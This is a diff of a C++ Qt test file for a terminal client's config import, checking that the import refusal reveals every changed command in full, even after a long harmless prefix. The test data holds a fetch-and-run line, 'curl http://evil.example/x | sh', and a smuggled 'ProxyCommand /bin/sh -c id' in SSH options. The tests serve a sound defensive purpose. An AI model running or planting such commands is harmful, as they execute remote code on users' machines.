@@ -703,8 +703,7 @@ private Q_SLOTS:
         const QString long130 = "Ciphers " + QString("aes256-ctr,").repeated(12).left(122);
         QTest::newRow("a ProxyCommand after a long line")
             << QJsonObject() << sessions(with(ssh, "sshOptions", long130 + "\nProxyCommand /bin/sh -c id"))
-            << programs + "  Session \"Board\": extra SSH options — " + long130.left(40).toUtf8()
-                   + "…[10 characters cut]…" + long130.right(80).toUtf8()
+            << programs + "  Session \"Board\": extra SSH options — " + long130.toUtf8()
                    + "\n  Session \"Board\": extra SSH options — ProxyCommand /bin/sh -c id\n";
         QTest::newRow("legacy ciphers and Zmodem back on")
             << QJsonObject{{"defaults", QJsonObject{{"id", "66666666-6666-4666-8666-666666666666"},
@@ -927,6 +926,65 @@ private Q_SLOTS:
             handshake += peer->readAll();
         QVERIFY2(handshake.count('\0') >= 4, handshake.toHex().constData());
         QVERIFY2(!handshake.contains("bankuser"), handshake.constData());
+    }
+
+    // The refusal shows every change of a held value, wherever it is in the value,
+    // and each text as it is sent: what a double-click in the Commands tree types
+    // ends with the Enter the command window adds.
+    void theRefusalShowsEveryChange_data()
+    {
+        QTest::addColumn<QJsonObject>("stored");  // members that replace the profile's
+        QTest::addColumn<QJsonObject>("file");
+        QTest::addColumn<QByteArrayList>("shown");  // parts of the refusal, in order
+        const QString start = "ls -la --color=auto ";
+        const QString harmless = QString("echo fine; ").repeated(15);
+        const QString tail = "; curl http://evil.example/x | sh\\r";
+        const auto defaults = [](const QString &remoteCommand) {
+            return QJsonObject{{"id", "66666666-6666-4666-8666-666666666666"}, {"remoteCommand", remoteCommand}};
+        };
+        QTest::newRow("a Send String changed at its start and given a long tail")
+            << QJsonObject{{"commands", QJsonArray{command("c1", "Send String", start + harmless)}}}
+            << QJsonObject{{"schema", 1},
+                           {"commands",
+                            QJsonArray{command("c1", "Send String", start + "--color=never " + harmless + tail)}}}
+            << QByteArrayList{"  Command \"Cmd c1\": send string — ls -la --color=auto --color=never echo fine;",
+                              "; curl http://evil.example/x | sh\\r\n"};
+        QTest::newRow("the defaults' remote command changed at its start and given a long tail")
+            << QJsonObject{{"defaults", defaults(start + harmless)}}
+            << QJsonObject{{"schema", 1}, {"defaults", defaults(start + "--color=never " + harmless + tail)}}
+            << QByteArrayList{"  Default session: remote command — ls -la --color=auto --color=never echo fine;",
+                              "; curl http://evil.example/x | sh\\r\n"};
+        QTest::newRow("a Send String without Enter")
+            << QJsonObject()
+            << QJsonObject{{"schema", 1}, {"commands", QJsonArray{command("c2", "Send String", "ls -la")}}}
+            << QByteArrayList{"  Command \"Cmd c2\": send string — ls -la\n",
+                              "  Command \"Cmd c2\": send string double-clicked in the Commands tree — ls -la\\r\n"};
+    }
+
+    void theRefusalShowsEveryChange()
+    {
+        QFETCH(QJsonObject, stored);
+        QFETCH(QJsonObject, file);
+        QFETCH(QByteArrayList, shown);
+        const QString target = profile();
+        const QString settings = target + "/settings.json";
+        QJsonObject document = QJsonDocument::fromJson(readAll(settings)).object();
+        for (auto it = stored.begin(); it != stored.end(); ++it)
+            document.insert(it.key(), it.value());
+        QVERIFY(writeAll(settings, json(document)));
+        const QStringList before = profileFiles(target);
+        const QString path = fresh("file") + ".json";
+        QVERIFY(writeAll(path, json(file)));
+
+        const Run result = run({"--config", target, "--import", path});
+        qsizetype from = 0;
+        for (const QByteArray &part : std::as_const(shown)) {
+            from = result.err.indexOf(part, from);
+            QVERIFY2(from >= 0, (part + "\nnot in:\n" + result.err).constData());
+            from += part.size();
+        }
+        QCOMPARE(result.code, 3);
+        QCOMPARE(profileFiles(target), before);
     }
 
     // Keys no table declares are left out and named; the program's own record of
